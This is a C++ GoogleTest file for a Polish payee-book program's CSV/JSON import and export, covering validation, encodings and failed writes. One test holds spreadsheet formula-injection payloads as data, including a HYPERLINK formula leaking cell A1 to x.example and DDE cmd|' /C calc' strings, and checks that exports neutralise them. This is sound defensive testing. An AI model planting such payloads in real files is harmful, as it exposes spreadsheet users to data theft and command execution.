// SPDX-FileCopyrightText: 2026 Zespół Kwitomat <kontakt@kwitomat.pl>
// SPDX-License-Identifier: GPL-3.0-or-later

#include "core/utils/notice_board.h"
#include "features/payees/data/payee_model.h"
#include "features/payees/data/payee_repository.h"
#include "features/payees/domain/payee_notifier.h"
#include "features/payees/presentation/payee_exchange_controller.h"
#include "features/payees/presentation/payee_import.h"
#include "features/store_fixture.h"
#include "support/fifo.h"
#include "support/legacy_text.h"
#include "support/qt_printers.h"

#include <QUrl>

using namespace Qt::Literals::StringLiterals;
using kwitomat::PayeeExchangeController;
using kwitomat::PayeeModel;
using kwitomat::PayeeNotifier;
using kwitomat::PayeeRepository;
using kwitomat::testing::StoreFixture;

namespace {

using Book = QList<PayeeModel>;

// Sends spreadsheets and JSON books through a PayeeExchangeController and checks the exported
// bytes, the import plan, the listed problems and the resulting payee book. An import has two
// steps: prepareImport() reads the file and leaves either a plan or a list of problems, and
// confirmImport() writes the plan; a file in a legacy encoding needs chooseEncoding() in between.
// The fixture stores a book of two payees and keeps its bytes, so the tests can show that nothing
// is written before the confirmation or after a refusal. Messages from the notice board are
// collected in a list.
const QString kKonto = u"61109010140000071219812874"_s;

// The book every import below starts from.
const Book kBook = {
    {u"CZYNSZ"_s, u"Spółdzielnia „Zorza”"_s, u"ul. Polna 1; Łódź"_s, kKonto, u"1250,00"_s,
     u"Czynsz \"lokal 4\""_s, u""_s},
    {u"PRĄD"_s, u"Energa"_s, u""_s, u""_s, u""_s, u"Prąd"_s, u""_s},
};

// The text and error flag of a posted notice. The integer between them in the signal is not kept.
struct Notification {
    QString text;
    bool isError;
};

// Gives each test a stored book, a notifier that has loaded it and a controller working on both.
// Tests that need another book pass their own notifier to setPayeeNotifier().
class PayeeExchange : public StoreFixture {
protected:
    void SetUp() override {
        QDir().mkpath(documentsDir());
        // The book is written through a repository of its own, so the notifier under test gets it
        // by reading the file, as it would in a running program.
        PayeeRepository seed{[this] { return documentsDir(); }};
        seed.saveAll(kBook);
        // Taken after the seed is written and before the controller exists for the book, so it is
        // the reference for "nothing was written".
        bookBefore = readBytes(bookPath());
        notifier.loadAll();
        controller.setPayeeNotifier(&notifier);
        controller.setDocumentsFolder([this] { return documentsDir(); });
        controller.setNotices(&notices);
        QObject::connect(&notices, &kwitomat::NoticeBoard::posted,
                         [this](const QString& text, int, bool isError) {
                             notes.append({text, isError});
                         });
    }

    // Writes the file to import and plans it.
    void plan(const QByteArray& bytes, const QString& name = u"odbiorcy.csv"_s) {
        // The controller reads from disk, so the bytes must be there before prepareImport(). Later
        // calls with the default name overwrite the file of the earlier ones.
        writeBytes(path(name), bytes);
        controller.prepareImport(QUrl::fromLocalFile(path(name)));
    }

    // Reads through a fresh repository, so the result is what the file holds and not what the
    // notifier remembers.
    Book stored() const {
        return PayeeRepository([this] { return documentsDir(); }).loadAll();
    }

    // The repository stands before the notifier that refers to it and so outlives it. The notice
    // board comes last and is destroyed first, which ends its connection before the list it fills
    // goes away.
    PayeeRepository repo{[this] { return documentsDir(); }};
    PayeeNotifier notifier{repo};
    PayeeExchangeController controller;
    QByteArray bookBefore;
    QList<Notification> notes;
    kwitomat::NoticeBoard notices;
};

TEST_F(PayeeExchange, ExportIsASemicolonSpreadsheetWithAByteOrderMark) {
    ASSERT_TRUE(controller.exportTo(controller.suggestedExportFile()));
    EXPECT_EQ(controller.suggestedExportFile(),
              QUrl::fromLocalFile(documentsDir() + u"/baza_adresowa.csv"_s));
    // Only fields that hold the separator or a straight quote are quoted, and a quote inside is
    // doubled; the Polish quotation marks need nothing. The account is written in groups for
    // reading. The byte order mark is a literal of its own because a hex escape takes in every hex
    // digit that follows, and the "a" of "alias" is one.
    EXPECT_EQ(readBytes(documentsDir() + u"/baza_adresowa.csv"_s),
              "\xEF\xBB\xBF"
              "alias;odbiorca;odbiorcaCd;konto;kwota;tytul;tytulCd\r\n"
              "CZYNSZ;Spółdzielnia „Zorza”;\"ul. Polna 1; Łódź\";"
              "6110 9010 1400 0007 1219 8128 74;1250,00;\"Czynsz \"\"lokal 4\"\"\";\r\n"
              "PRĄD;Energa;;;;Prąd;\r\n");
    ASSERT_EQ(notes.size(), 1);
    EXPECT_FALSE(notes.first().isError);
    EXPECT_TRUE(notes.first().text.startsWith(u"Baza wyeksportowana: "_s));
}

TEST_F(PayeeExchange, ExportThenImportIntoAnEmptyBookGivesTheSameBook) {
    ASSERT_TRUE(controller.exportTo(QUrl::fromLocalFile(path(u"eksport.csv"_s))));
    // With the file gone, a repository over the same folder loads an empty book. The new notifier
    // below has no memory of the old one either.
    ASSERT_TRUE(QFile::remove(bookPath()));

    PayeeRepository emptyRepo{[this] { return documentsDir(); }};
    PayeeNotifier emptyBook{emptyRepo};
    emptyBook.loadAll();
    ASSERT_TRUE(emptyBook.state().isEmpty());
    controller.setPayeeNotifier(&emptyBook);
    controller.prepareImport(QUrl::fromLocalFile(path(u"eksport.csv"_s)));
    EXPECT_EQ(controller.plan().added.size(), 2);
    ASSERT_TRUE(controller.confirmImport());
    EXPECT_EQ(emptyBook.state(), kBook);
    // Equal bytes are a stronger result than equal payees: the order is kept and the grouped
    // account numbers are back to bare digits.
    EXPECT_EQ(readBytes(bookPath()), bookBefore) << "the very same book file";
}

TEST_F(PayeeExchange, APlanShowsNewReplacedAndUnchangedPayeesBeforeAnythingChanges) {
    // Columns in another order and letter case, commas, a field over two lines, blank rows.
    plan("Konto,ALIAS,odbiorca,tytul\r\n" + kKonto.toUtf8() +
         ",nowy,Nowy odbiorca,\"Opłata\r\nroczna\"\r\n"
         ",,,\r\n"
         ",prąd,Energa,Prąd\r\n"
         "PL" +
         kKonto.toUtf8() + ",czynsz,Spółdzielnia,Czynsz\r\n");
    ASSERT_TRUE(controller.planned());
    EXPECT_TRUE(controller.problems().isEmpty()) << controller.problems().join(u'\n').toStdString();
    EXPECT_TRUE(controller.canConfirm());
    EXPECT_EQ(controller.sourceName(), u"odbiorcy.csv"_s);

    // The alias is put in capitals, and the line break inside the quoted title, written as CR LF,
    // is stored as a plain newline.
    const PayeeModel nowy{u"NOWY"_s, u"Nowy odbiorca"_s, {}, kKonto, {}, u"Opłata\nroczna"_s, {}};
    EXPECT_EQ(controller.plan().added, Book{nowy});
    // The lower-case "prąd" row is matched to PRĄD regardless of case. The columns missing from
    // the file are ones this payee had blank anyway, so nothing differs. The row of bare commas is
    // skipped and not counted.
    EXPECT_EQ(controller.plan().unchanged, 1);
    ASSERT_EQ(controller.plan().replaced.size(), 1);
    EXPECT_EQ(controller.plan().replaced.first().before, kBook.first());
    // A replacement takes the whole row from the file: the second name line and the amount 1250,00
    // have no column there and are lost, not kept from the old payee. The PL prefix stays as
    // written.
    const PayeeModel czynsz{u"CZYNSZ"_s, u"Spółdzielnia"_s, {}, u"PL"_s + kKonto,
                            {},          u"Czynsz"_s,       {}};
    EXPECT_EQ(controller.plan().replaced.first().after, czynsz);
    EXPECT_EQ(controller.summary(), u"Nowi: 1 · Zastąpieni: 1 · Bez zmian: 1"_s);
    const kwitomat::ImportReplacedRow replacedRow = controller.replacedRows().first();
    EXPECT_EQ(replacedRow.alias, u"CZYNSZ"_s);
    // The description joins the fields that have a value, so the blank second title line leaves no
    // stray separator at the end.
    EXPECT_EQ(replacedRow.before, u"Spółdzielnia „Zorza” · ul. Polna 1; Łódź · "_s + kKonto +
                                      u" · 1250,00 · Czynsz \"lokal 4\""_s);
    EXPECT_EQ(readBytes(bookPath()), bookBefore) << "planning writes nothing";

    controller.cancelImport();
    EXPECT_FALSE(controller.planned());
    EXPECT_FALSE(controller.confirmImport()) << "nothing left to confirm after cancelling";
    EXPECT_EQ(readBytes(bookPath()), bookBefore);
    EXPECT_EQ(notifier.state(), kBook);

    // Cancelling threw the plan away, so the same file is planned again, this time to be
    // confirmed.
    plan(readBytes(path(u"odbiorcy.csv"_s)));
    ASSERT_TRUE(controller.confirmImport());
    EXPECT_FALSE(controller.planned());
    // CZYNSZ keeps its first place although its row is the last in the file, and the new payee
    // goes to the end.
    const Book expected = {czynsz, kBook.at(1), nowy};
    EXPECT_EQ(stored(), expected) << "replaced in place, new ones appended";
    EXPECT_EQ(notifier.state(), expected);
    ASSERT_EQ(notes.size(), 1);
    EXPECT_EQ(notes.first().text, u"Zaimportowano odbiorców — nowi: 1, zastąpieni: 1"_s);
}

// Files exported before the tax number existed have no such column (the export above is one
// of them); a book where a payee has one gets the column and imports back whole.
TEST_F(PayeeExchange, TheTaxNumberColumnComesWithTheFirstPayeeThatHasOne) {
    PayeeModel gaz{u"GAZ"_s, u"PGNiG"_s, {}, kKonto, {}, u"Gaz"_s, {}};
    gaz.nip = u"5260250274"_s;
    // One payee with a tax number is enough to add the column for the whole file. The other rows
    // leave it blank.
    notifier.save(gaz);
    ASSERT_TRUE(controller.exportTo(QUrl::fromLocalFile(path(u"eksport.csv"_s))));
    const QByteArray exported = readBytes(path(u"eksport.csv"_s));
    EXPECT_TRUE(exported.startsWith("\xEF\xBB\xBF"
                                    "alias;odbiorca;odbiorcaCd;konto;kwota;tytul;tytulCd;nip\r\n"));
    EXPECT_TRUE(
        exported.endsWith("GAZ;PGNiG;;6110 9010 1400 0007 1219 8128 74;;Gaz;;5260250274\r\n"));

    // An empty folder serves as the second book, so the first one stays in place for the checks
    // that follow.
    QDir().mkpath(path(u"pusty"_s));
    PayeeRepository emptyRepo{[this] { return path(u"pusty"_s); }};
    PayeeNotifier emptyBook{emptyRepo};
    emptyBook.loadAll();
    controller.setPayeeNotifier(&emptyBook);
    controller.prepareImport(QUrl::fromLocalFile(path(u"eksport.csv"_s)));
    ASSERT_TRUE(controller.confirmImport()) << controller.problems().join(u'\n').toStdString();
    EXPECT_EQ(emptyBook.state(), Book({kBook.at(0), kBook.at(1), gaz}));

    // As a bill or a person writes it, it is stored as its ten digits; a wrong one is named.
    controller.setPayeeNotifier(&notifier);
    // The last digit of a NIP is the weighted sum of the first nine modulo 11. For 526025027 with
    // weights 6, 5, 7, 2, 3, 4, 5, 6, 7 the sum is 169, and 169 modulo 11 is 4, so the number
    // ending in 4 passes and the one ending in 5 does not.
    plan("alias;nip\nFIRMA;PL 526-025-02-74\nZLY;5260250275\n");
    EXPECT_EQ(controller.problems(),
              QStringList{u"wiersz 3: Nieprawidłowy NIP (10 cyfr z poprawną cyfrą kontrolną)"_s});
    // The good row is planned again on its own, because the bad row blocked the whole file.
    plan("alias;nip\nFIRMA;PL 526-025-02-74\n");
    ASSERT_TRUE(controller.confirmImport());
    EXPECT_EQ(notifier.state().constLast().nip, u"5260250274"_s);
}

TEST_F(PayeeExchange, BadRowsAreAllNamedByLineAndNothingIsImported) {
    plan(QByteArray("alias;odbiorca;konto\n"
                    "DOBRY;ok;\n"
                    ";bez aliasu;\n"
                    "ZLE KONTO;x;12 34\n"
                    "\"DWIE\nLINIE\";x;\n"
                    "dobry;drugi raz;\n"
                    "NADMIAR;x;;cos\n"
                    "PUSTE POLA;x;;;\n") +
         "DŁUGI;" + QByteArray(201, 'x') + ";\n");
    EXPECT_EQ(controller.problems(), (QStringList{
                                         u"wiersz 3: Alias jest wymagany"_s,
                                         u"wiersz 4: Nieprawidłowy numer konta"_s,
                                         u"wiersz 7: alias „DOBRY” był już w wierszu 2"_s,
                                         u"wiersz 8: więcej pól (4) niż kolumn w nagłówku (3)"_s,
                                         u"wiersz 10: Pole „Nazwa odbiorcy (linia 1)” jest za "
                                         u"długie (najwyżej 200 znaków)"_s,
                                     }));
    // Valid rows such as DOBRY do not go in alone: a single problem blocks the file.
    EXPECT_FALSE(controller.canConfirm());
    EXPECT_EQ(controller.summary(),
              u"Nic nie zostanie zaimportowane: popraw plik i spróbuj ponownie."_s);
    EXPECT_FALSE(controller.confirmImport());
    EXPECT_EQ(readBytes(bookPath()), bookBefore);
    EXPECT_EQ(notifier.state(), kBook);
}

TEST_F(PayeeExchange, AFileThatCannotBeUsedIsRefusedWithItsReason) {
    // Each of these faults stops the reading as a whole, so exactly one problem is expected. The
    // two JSON texts are planned under the default .csv name, so the format is recognised by the
    // content. An account given as a JSON number is refused because a double cannot hold 26 digits
    // exactly.
    const std::pair<QByteArray, QString> cases[] = {
        {"alias;odbiorca\nA;\"bez końca\n", u"wiersz 2: cudzysłów"_s},
        {"alias;nazwisko\nA;x\n", u"wiersz 1: nieznana kolumna „nazwisko”"_s},
        {"odbiorca;konto\nx;\n", u"brak kolumny „alias”"_s},
        {"alias;alias\nA;B\n", u"kolumna „alias” powtarza się"_s},
        {"", u"plik nie zawiera żadnego wiersza"_s},
        {"alias;odbiorca\r\n", u"plik nie zawiera żadnego odbiorcy"_s},
        {R"({"A":{"odbiorca":"x"})", u"niepoprawny JSON"_s},
        {R"({"A":{"konto":61109010140000071219812874}})", u"pole „konto” nie jest tekstem"_s},
    };
    for (const auto& [bytes, reason] : cases) {
        SCOPED_TRACE(bytes.toStdString());
        plan(bytes);
        ASSERT_EQ(controller.problems().size(), 1);
        EXPECT_TRUE(controller.problems().first().contains(reason))
            << controller.problems().first().toStdString();
        EXPECT_FALSE(controller.confirmImport());
    }
    controller.prepareImport(QUrl::fromLocalFile(path(u"nie_ma.csv"_s)));
    ASSERT_EQ(controller.problems().size(), 1);
    EXPECT_TRUE(controller.problems().first().startsWith(u"nie można odczytać pliku"_s));
    // A pipe chosen in the file dialog is refused at once instead of freezing the window.
    const QString fifo = path(u"potok.csv"_s);
    // Opening a FIFO for reading waits until something opens it for writing, and nothing does
    // here. The kind of file has to be found out without such a blocking open.
    kwitomat::testing::makeFifo(fifo);
    const std::optional<QStringList> fromFifo = kwitomat::testing::withoutBlockingOn(fifo, [&] {
        controller.prepareImport(QUrl::fromLocalFile(fifo));
        return controller.problems();
    });
    ASSERT_TRUE(fromFifo.has_value());
    ASSERT_EQ(fromFifo->size(), 1);
    EXPECT_TRUE(fromFifo->first().contains(u"to nie jest zwykły plik"_s));
    EXPECT_EQ(readBytes(bookPath()), bookBefore);
}

// Every row is held to the form's rules: a payee the form would refuse at "GENERUJ PDF" is
// listed with its reason, and nothing of the file is written.
TEST_F(PayeeExchange, RowsTheFormWouldRefuseAreListedWithTheirReason) {
    plan("alias;konto;kwota\n"
         "DOBRY;61 1090 1014 0000 0712 1981 2874;12,50\n"
         "CYFRY;12 1020 1026 0000 0002 0000 0000;\n"
         "PL CYFRY;PL12 1020 1026 0000 0002 0000 0000;\n"
         "UJEMNA;;-5\n"
         "SLOWO;;dużo\n"
         "ZERO;;0,00\n"
         "ZA DUZA;;1000000000\n"
         "WSZYSTKO;12 1020 1026 0000 0002 0000 0000;abc\n");
    EXPECT_EQ(controller.problems(),
              (QStringList{
                  u"wiersz 3: Cyfra kontrolna IBAN jest niepoprawna"_s,
                  u"wiersz 4: Cyfra kontrolna IBAN jest niepoprawna"_s,
                  u"wiersz 5: Niepoprawna kwota (dodatnia liczba)"_s,
                  u"wiersz 6: Niepoprawna kwota (dodatnia liczba)"_s,
                  u"wiersz 7: Niepoprawna kwota (dodatnia liczba)"_s,
                  u"wiersz 8: Kwota nie mieści się na blankiecie (najwyżej 999999999,99)"_s,
                  u"wiersz 9: Cyfra kontrolna IBAN jest niepoprawna, Niepoprawna kwota "
                  u"(dodatnia liczba)"_s,
              }));
    EXPECT_FALSE(controller.canConfirm());
    EXPECT_FALSE(controller.confirmImport());
    EXPECT_EQ(readBytes(bookPath()), bookBefore);
}

// Cells a spreadsheet would run as formulas are guarded in the export and come back exactly.
TEST_F(PayeeExchange, FormulaCellsAreGuardedInTheExportAndImportBackUnchanged) {
    // These cells begin with the characters =, +, - and @, which make a spreadsheet take a cell
    // for a formula. The second payee tests the guard itself: values that already start with an
    // apostrophe, and a lone minus.
    const Book hostile = {
        {u"=CMD"_s, u"=HYPERLINK(\"http://x.example/?\"&A1,\"Kliknij\")"_s,
         u"+1+cmd|' /C calc'!A0"_s, kKonto, u"12,50"_s, u"-2+3+cmd|' /C calc'!A0"_s,
         u"@SUM(1+1)*cmd|' /C calc'!A0"_s},
        {u"APOSTROF"_s, u"'=już z apostrofem"_s, u"'zwykły"_s, {}, {}, u"-"_s, u"Czynsz = 850"_s},
    };
    // saveAll() adds these payees to the two already in the notifier's book, so the export holds
    // four, as the count after the import confirms.
    notifier.saveAll(hostile);
    ASSERT_TRUE(controller.exportTo(QUrl::fromLocalFile(path(u"eksport.csv"_s))));
    const QString onDisk = QString::fromUtf8(readBytes(path(u"eksport.csv"_s)));
    // The guard is an apostrophe before the cell's text, inside the quotes where the field is
    // quoted. A value that is already an apostrophe followed by "=" gets a second one; otherwise
    // the import would strip the user's own. "'zwykły" stays as it is, since no formula character
    // follows its apostrophe.
    for (const QString& guarded :
         {u"\r\n'=CMD;\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Kliknij\"\")\";"_s,
          u";'+1+cmd|' /C calc'!A0;"_s, u";'-2+3+cmd|' /C calc'!A0;"_s,
          u";'@SUM(1+1)*cmd|' /C calc'!A0\r\n"_s,
          u"APOSTROF;''=już z apostrofem;'zwykły;;;'-;"_s}) {
        EXPECT_TRUE(onDisk.contains(guarded)) << guarded.toStdString() << "\n"
                                              << onDisk.toStdString();
    }

    ASSERT_TRUE(QFile::remove(bookPath()));
    PayeeRepository emptyRepo{[this] { return documentsDir(); }};
    PayeeNotifier emptyBook{emptyRepo};
    emptyBook.loadAll();
    controller.setPayeeNotifier(&emptyBook);
    controller.prepareImport(QUrl::fromLocalFile(path(u"eksport.csv"_s)));
    EXPECT_TRUE(controller.problems().isEmpty()) << controller.problems().join(u'\n').toStdString();
    ASSERT_TRUE(controller.confirmImport());
    EXPECT_EQ(emptyBook.state().size(), kBook.size() + hostile.size());
    // Looks each payee up by its full content, which shows that every guard was taken off again.
    // The order is not checked here.
    for (const PayeeModel& payee : kBook + hostile) {
        EXPECT_TRUE(emptyBook.state().contains(payee)) << payee.odbiorca.toStdString();
    }
}

// A spreadsheet in a legacy encoding is not planned until the user has chosen the encoding,
// seeing the first rows as each reads them; then it imports its own letters.
TEST_F(PayeeExchange, ALegacyEncodedFileAsksForItsEncodingFirst) {
    using kwitomat::testing::legacyBytes;
    // In both legacy encodings these capitals fall into pairs that are also valid UTF-8: "ÓŁ" is
    // the bytes D3 A3, a well-formed two-byte sequence for another letter. Being decodable is
    // therefore not enough to accept a file as UTF-8. In the mixed text below, "Ś" is the single
    // byte 8C in Windows-1250, which cannot start a sequence.
    const QString capitals = u"alias;odbiorca;tytul\r\n"
                             u"SM;SPÓŁDZIELNIA MIESZKANIOWA;CZYNSZ\r\nPR;PRÓŻNIA;MĘŻYK\r\n"_s;
    const QString mixed = u"alias;odbiorca\r\nŚW;Świetlik Źródło\r\n"_s;
    // One file with the encoding to choose for it, whether its bytes can be decoded as UTF-8 at
    // all, and the first payee expected once the right encoding is chosen.
    struct Case {
        const char* name;
        QByteArray bytes;
        QString choose;
        bool utf8Readable;
        PayeeModel first;
    };
    const Case cases[] = {
        {"capitals in Windows-1250",
         legacyBytes(capitals, "WINDOWS-1250"),
         u"windows-1250"_s,
         true,
         {u"SM"_s, u"SPÓŁDZIELNIA MIESZKANIOWA"_s, {}, {}, {}, u"CZYNSZ"_s, {}}},
        {"capitals in ISO-8859-2",
         legacyBytes(capitals, "ISO-8859-2"),
         u"iso-8859-2"_s,
         true,
         {u"SM"_s, u"SPÓŁDZIELNIA MIESZKANIOWA"_s, {}, {}, {}, u"CZYNSZ"_s, {}}},
        {"mixed case in Windows-1250",
         legacyBytes(mixed, "WINDOWS-1250"),
         u"windows-1250"_s,
         false,
         {u"ŚW"_s, u"Świetlik Źródło"_s, {}, {}, {}, {}, {}}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        plan(c.bytes);
        // An open question is a state of its own: no problem is reported, yet the import cannot be
        // confirmed.
        ASSERT_TRUE(controller.encodingQuestion());
        EXPECT_TRUE(controller.problems().isEmpty());
        EXPECT_FALSE(controller.canConfirm());
        EXPECT_TRUE(controller.summary().startsWith(u"Plik nie jest zapisany w UTF-8"_s));
        QStringList codes;
        kwitomat::EncodingChoice chosen;
        // The choices come in a fixed order, and UTF-8 is offered even where it cannot read the
        // file; it is then only marked as not readable.
        for (const kwitomat::EncodingChoice& choice : controller.encodingChoices()) {
            codes << choice.code;
            if (choice.code == c.choose) {
                chosen = choice;
            }
            if (choice.code == u"utf-8"_s) {
                EXPECT_EQ(choice.readable, c.utf8Readable);
            }
        }
        EXPECT_EQ(codes, (QStringList{u"utf-8"_s, u"windows-1250"_s, u"iso-8859-2"_s}));
        // The preview has to show the name spelled correctly, as this is what the user judges the
        // encoding by.
        EXPECT_TRUE(chosen.preview.contains(c.first.odbiorca)) << chosen.preview.toStdString();
        EXPECT_EQ(readBytes(bookPath()), bookBefore);

        // Choosing an encoding plans the file straight away, without another prepareImport().
        controller.chooseEncoding(c.choose);
        EXPECT_FALSE(controller.encodingQuestion());
        EXPECT_EQ(controller.chosenEncoding(), chosen.name);
        ASSERT_FALSE(controller.plan().added.isEmpty());
        EXPECT_EQ(controller.plan().added.first(), c.first);
        controller.cancelImport();
    }
    // What passes for UTF-8 is planned at once.
    plan("\xEF\xBB\xBF" + capitals.toUtf8());
    EXPECT_FALSE(controller.encodingQuestion());
    EXPECT_TRUE(controller.canConfirm());
    EXPECT_EQ(controller.chosenEncoding(), QString());
    // The same text without a byte order mark is accepted too, so the mark is not what decides.
    plan(capitals.toUtf8());
    EXPECT_TRUE(controller.canConfirm());
}

TEST_F(PayeeExchange, AnotherBookFileIsImportedByTheBookRules) {
    // Written by an older version: a two-line name in one member, lower-case aliases.
    plan(
        R"({"prąd":{"odbiorca":"Energa\nGdańsk","tytul":"Prąd","konto":"PL 6110 9010 1400 0007 1219 8128 74"},"woda":{"odbiorca":"Wodociągi"}})",
        u"baza_adresowa.json"_s);
    EXPECT_TRUE(controller.problems().isEmpty()) << controller.problems().join(u'\n').toStdString();
    // The member names of the JSON object are the aliases and are put in capitals like those of a
    // spreadsheet. WODA is not in the book yet and counts as new, while "prąd" matches a stored
    // payee.
    EXPECT_EQ(controller.plan().added, (Book{{u"WODA"_s, u"Wodociągi"_s, {}, {}, {}, {}, {}}}));
    ASSERT_EQ(controller.plan().replaced.size(), 1);
    // The name holding a line break is split over the two name fields, and the account loses its
    // spaces but keeps PL.
    EXPECT_EQ(
        controller.plan().replaced.first().after,
        (PayeeModel{u"PRĄD"_s, u"Energa"_s, u"Gdańsk"_s, u"PL"_s + kKonto, {}, u"Prąd"_s, {}}));

    plan(R"({"":{"odbiorca":"x"}})", u"baza_adresowa.json"_s);
    // A JSON book has no rows to number, so the problem names the payee by its alias.
    EXPECT_EQ(controller.problems(), QStringList{u"odbiorca „”: Alias jest wymagany"_s});
    // An array is well-formed JSON, but a book has to be an object, so this gets a different
    // message from a syntax error.
    plan("[]", u"baza_adresowa.json"_s);
    ASSERT_EQ(controller.problems().size(), 1);
    EXPECT_TRUE(controller.problems().first().contains(u"nie zawiera obiektu JSON"_s));
}

TEST_F(PayeeExchange, ABookThatCannotBeReadIsNeitherImportedIntoNorExported) {
    writeBytes(bookPath(), "{uszkodzony");
    PayeeRepository damagedRepo{[this] { return documentsDir(); }};
    PayeeNotifier damaged{damagedRepo};
    // loadAll() is not called on this notifier, so the damage to the book has to come out through
    // the controller. The file planned next is a valid one, which means the problem listed is the
    // book's own.
    controller.setPayeeNotifier(&damaged);
    plan("alias\nNOWY\n");
    ASSERT_EQ(controller.problems().size(), 1);
    EXPECT_TRUE(controller.problems().first().contains(u"niepoprawny JSON"_s));
    EXPECT_FALSE(controller.exportTo(QUrl::fromLocalFile(path(u"eksport.csv"_s))));
    // A file here would look like a good copy of a book that could not be read. The damaged book
    // also has to keep its bytes.
    EXPECT_FALSE(QFile::exists(path(u"eksport.csv"_s)));
    EXPECT_EQ(readBytes(bookPath()), "{uszkodzony");
    ASSERT_FALSE(notes.isEmpty());
    EXPECT_TRUE(notes.last().isError);
}

TEST_F(PayeeExchange, AFailedWriteLeavesTheBookAsItWasInMemoryToo) {
    // One new and one replaced payee, so the failure is tested with both kinds of change pending.
    plan("alias;odbiorca\nNOWY;x\nPRĄD;inna\n");
    ASSERT_TRUE(controller.canConfirm());
    // a folder in the file's place makes the rename fail
    ASSERT_TRUE(QFile::rename(bookPath(), path(u"odlozony.json"_s)));
    // A file cannot be renamed onto a directory, and the folder inside keeps this one from being
    // empty. The real book was moved aside first and is put back below.
    ASSERT_TRUE(QDir().mkpath(bookPath() + u"/zajete"_s));
    EXPECT_FALSE(controller.confirmImport());
    ASSERT_EQ(notes.size(), 1);
    EXPECT_TRUE(notes.first().isError);
    EXPECT_TRUE(notes.first().text.startsWith(u"Błąd zapisu: "_s));
    // The notifier must not take over the new list before the file is written, or the program
    // would show payees that are not stored.
    EXPECT_EQ(notifier.state(), kBook);

    ASSERT_TRUE(QDir(bookPath()).removeRecursively());
    ASSERT_TRUE(QFile::rename(path(u"odlozony.json"_s), bookPath()));
    // NIKT is not in the book, so the removal stands for a later change that leaves the expected
    // list as it was. Had the failed import stayed in memory, it could reach the disk here.
    notifier.remove(u"NIKT"_s);
    EXPECT_EQ(stored(), kBook) << "the failed import does not ride along with the next write";

    // The export does not create the missing folders of its target; it fails with an error
    // message.
    EXPECT_FALSE(controller.exportTo(QUrl::fromLocalFile(path(u"brak/folderu/x.csv"_s))));
    EXPECT_TRUE(notes.last().isError);
}

} // namespace
